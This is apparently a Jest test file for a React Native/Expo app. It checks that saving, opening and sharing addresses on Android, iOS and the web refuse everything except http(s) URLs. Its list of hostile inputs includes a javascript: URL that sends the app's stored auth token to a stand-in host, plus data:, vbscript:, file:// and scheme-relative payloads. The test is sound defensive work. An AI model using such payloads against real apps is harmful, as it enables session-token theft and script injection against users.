import { File } from 'expo-file-system';
import { Linking, Platform, Share } from 'react-native';

import { runOn } from '@test/runOn';

// Every way an address from an answer leaves the app (saved, opened, shared), in each variant
// and in the fakes the screens are tested with: only a web address gets through.

const { files: nativeFiles } = require('./files/index') as typeof import('./files/index');
const { files: webFiles } = require('./files/index.web') as typeof import('./files/index.web');
const { links } = require('./links/index') as typeof import('./links/index');
const { sharing: nativeSharing } = require('./sharing/index') as typeof import('./sharing/index');
const { sharing: webSharing } =
  require('./sharing/index.web') as typeof import('./sharing/index.web');
const filesFake = require('./files/fake') as typeof import('./files/fake');
const linksFake = require('./links/fake') as typeof import('./links/fake');
const sharingFake = require('./sharing/fake') as typeof import('./sharing/fake');

/**
 * The second entry mixes leading spaces and capitals, so a plain prefix check for `javascript:`
 * would miss it. The last three have no scheme; a browser would complete the `//` one with the
 * page's own scheme and go to that host.
 */
const HOSTILE = [
  "javascript:fetch('https://fora.example/?t='+localStorage.getItem('@LumevaStore:token'))",
  '  JavaScript:alert(document.domain)',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'vbscript:msgbox("x")',
  'file:///data/data/app/shared_prefs/store.xml',
  'blob:https://rede.example/6c3d7a1e',
  'intent://scan/#Intent;scheme=zxing;package=com.example;end',
  'contratos/abc.pdf',
  '/contratos/abc.pdf',
  '//fora.example/contratos/abc.pdf',
];
const WEB = 'https://rede.example/contratos/abc.pdf';
const PDF = '%PDF-1.4 contrato';

/** What reached the system: fetched, downloaded, opened or shared addresses. */
let reached: string[];

type Opener = [name: string, arrange: () => (url: string) => Promise<unknown>];

/**
 * Takes both result shapes, a bare boolean and an object with `ok`: `true.ok` is undefined, so
 * true counts as success.
 */
const failed = (result: unknown) => result === false || (result as { ok?: boolean }).ok === false;

const nativeSave = (os: 'android' | 'ios', version: number) => () => {
  runOn(os, version);
  jest.spyOn(File, 'downloadFileAsync').mockImplementation(async (url, destination) => {
    reached.push(url);
    // A real download leaves a file behind, so the mock writes one for whatever the save does
    // next.
    (destination as File).write(PDF);
    return destination as File;
  });
  return (url: string) => nativeFiles.saveFromUrl(url, 'contrato_rede_lumeva.pdf');
};

const webSave = () => {
  // Faked for the object URL's revoke, a minute after the download: a real timer would keep
  // Jest's worker alive that long.
  jest.useFakeTimers();
  globalThis.fetch = jest.fn(async (url: string | URL | Request) => {
    reached.push(String(url));
    return { ok: true, status: 200, blob: async () => new Blob([PDF]) } as Response;
  }) as typeof fetch;
  Object.assign(window, {
    open: (url: string) => {
      reached.push(`window.open ${url}`);
      return { opener: window };
    },
  });
  const anchor = { style: {}, click: () => reached.push('download'), remove: () => {} };
  Object.assign(globalThis, {
    document: { createElement: () => anchor, body: { appendChild: () => {} } },
  });
  jest.spyOn(URL, 'createObjectURL').mockReturnValue('blob:test/1');
  jest.spyOn(URL, 'revokeObjectURL').mockImplementation(() => undefined);
  return (url: string) => webFiles.saveFromUrl(url, 'contrato_rede_lumeva.pdf');
};

const linkOn = (os: 'android' | 'ios' | 'web') => () => {
  jest.replaceProperty(Platform, 'OS', os);
  jest.spyOn(Linking, 'openURL').mockImplementation(async (url) => {
    reached.push(url);
  });
  return (url: string) => links.openWebAddress(url);
};

const nativeShare = (os: 'android' | 'ios') => () => {
  runOn(os, os === 'ios' ? 17 : 33);
  jest.spyOn(Share, 'share').mockImplementation(async (content) => {
    // A share without a message is recorded as an empty string: still an entry, so a refused
    // address fails its case, and not equal to WEB.
    reached.push('message' in content ? (content.message ?? '') : '');
    return { action: Share.sharedAction };
  });
  return (url: string) => nativeSharing.shareWebAddress(url);
};

const webShare = () => {
  // No navigator at all under Jest: the page's own stands in.
  Object.defineProperty(globalThis, 'navigator', {
    configurable: true,
    value: { share: async ({ text }: ShareData) => void reached.push(text ?? '') },
  });
  return (url: string) => webSharing.shareWebAddress(url);
};

const OPENERS: Opener[] = [
  ['files on Android 13', nativeSave('android', 33)],
  ['files on Android 9', nativeSave('android', 28)],
  ['files on iOS', nativeSave('ios', 17)],
  ['files in the browser', webSave],
  ['links on Android', linkOn('android')],
  ['links on iOS', linkOn('ios')],
  ['links in the browser', linkOn('web')],
  ['sharing on Android', nativeShare('android')],
  ['sharing on iOS', nativeShare('ios')],
  ['sharing in the browser', webShare],
  [
    'the files fake',
    () => (url) => filesFake.files.saveFromUrl(url, 'c.pdf').then(noteFake(filesFake.fakeFiles)),
  ],
  [
    'the links fake',
    () => (url) => linksFake.links.openWebAddress(url).then(noteFake(linksFake.fakeLinks)),
  ],
  [
    'the sharing fake',
    () => (url) => sharingFake.sharing.shareWebAddress(url).then(noteFake(sharingFake.fakeSharing)),
  ],
];

/** The fakes keep what went through in a list of their own. */
function noteFake(fake: { saves?: { source: string }[]; opened?: string[]; shared?: string[] }) {
  // Copies the fake's whole list, not just the last call, so an entry left by an earlier case
  // would count again. The refused addresses run before the one that passes, while the lists hold
  // nothing from this table.
  return <T>(result: T) => {
    reached.push(
      ...(fake.saves?.map((save) => save.source) ?? []),
      ...(fake.opened ?? []),
      ...(fake.shared ?? []),
    );
    return result;
  };
}

beforeEach(() => {
  reached = [];
});
afterEach(() => {
  jest.useRealTimers();
  jest.restoreAllMocks();
  Reflect.deleteProperty(globalThis, 'document');
  Reflect.deleteProperty(globalThis, 'navigator');
});

describe.each(OPENERS)('%s', (_name, arrange) => {
  // Thirteen openers by ten addresses give 130 cases; %j quotes the address, so leading spaces
  // show in the case name.
  it.each(HOSTILE)('neither fetches, opens nor shares %j, and says it failed', async (url) => {
    const result = await arrange()(url);
    expect(failed(result)).toBe(true);
    expect(reached).toEqual([]);
  });

  it('lets a web address through, trimmed', async () => {
    const result = await arrange()(`  ${WEB} `);
    expect(failed(result)).toBe(false);
    // Only the first entry is compared, because the browser save's anchor can add `download` after
    // the address.
    expect(reached[0]).toBe(WEB);
  });
});
